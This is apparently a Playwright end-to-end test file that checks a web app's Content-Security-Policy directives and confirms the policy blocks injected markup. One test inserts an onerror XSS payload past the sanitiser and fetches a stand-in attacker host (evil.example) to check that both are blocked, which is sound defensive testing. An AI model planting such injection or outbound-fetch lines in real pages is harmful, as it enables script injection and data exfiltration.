// This file checks the page-error mechanism itself, so it uses the plain fixtures.
import { API, ROOM_PROXY, appReady, expect, openSignedIn, plainTest as test, resetServer, topPage } from './support';

test.beforeEach(async () => {
  await resetServer();
});

function directives(policy: string): Map<string, string[]> {
  return new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .map(([name, ...sources]) => [name!, sources]),
  );
}

test('the page carries a policy built for the platform hosts of this build', async ({ page }) => {
  await page.goto('/');
  const policy = directives(
    (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '',
  );
  expect(policy.get('script-src')).toEqual(["'self'", "'wasm-unsafe-eval'"]);
  expect(policy.get('object-src')).toEqual(["'none'"]);
  expect(policy.get('base-uri')).toEqual(["'none'"]);
  // The API, web, file and log hosts of the e2e build are all the worker's dev server.
  const hosts = ["'self'", API];
  // The live rooms of the test server are on its own host, reached over a websocket, and on the
  // proxy the live-room tests put in front of it.
  expect(policy.get('connect-src')).toEqual([
    ...hosts,
    API.replace(/^http/, 'ws'),
    ROOM_PROXY,
    ROOM_PROXY.replace(/^http/, 'ws'),
  ]);
  expect(policy.get('img-src')).toEqual(["'self'", 'data:', 'blob:', ...hosts.slice(1)]);
});

test('markup that slips into the page cannot run inline script or reach other hosts', async ({ page }) => {
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await page.goto('/');
  await appReady(page);
  const blocked = await page.evaluate(async () => {
    window.__cspViolationsExpected = true;
    const seen = new Promise<string[]>((resolve) => {
      const found: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => {
        found.push(e.effectiveDirective);
        if (found.length === 2) resolve(found.sort());
      });
    });
    const raw = document.createElement('div');
    // Straight into the page, past the sanitiser: only the policy stands in the way.
    raw.innerHTML = '<img src="/no-such-image.png" onerror="window.__xss=1">';
    document.body.appendChild(raw);
    void fetch('https://evil.example/collect').catch(() => undefined);
    return seen;
  });
  expect(blocked).toEqual(['connect-src', 'script-src-attr']);
  expect(await page.evaluate(() => (window as { __xss?: number }).__xss)).toBeUndefined();
  expect(dialogs).toEqual([]);

  // Unexpected violations surface as page errors, which fail any end-to-end test.
  const pageError = page.waitForEvent('pageerror');
  await page.evaluate(() => {
    window.__cspViolationsExpected = false;
    void fetch('https://evil.example/again').catch(() => undefined);
  });
  expect(String(await pageError)).toContain(
    'Content-Security-Policy violation: connect-src blocked https://evil.example',
  );
});

test('signing in and opening the main page breaks no rule of the policy', async ({ page }) => {
  const reported: string[] = [];
  page.on('console', (m) => {
    if (/Content.Security.Policy/i.test(m.text())) reported.push(m.text());
  });
  page.on('pageerror', (e) => {
    if (/Content-Security-Policy/.test(String(e))) reported.push(String(e));
  });
  await openSignedIn(page);
  await expect(topPage(page)).toHaveAttribute('data-route', '/main_page');
  await page.getByRole('tab', { name: 'More' }).click();
  await expect(page.getByTestId('tab-page-more')).toBeVisible();
  expect(await page.evaluate(() => window.__cspViolations)).toEqual([]);
  expect(reported).toEqual([]);
});
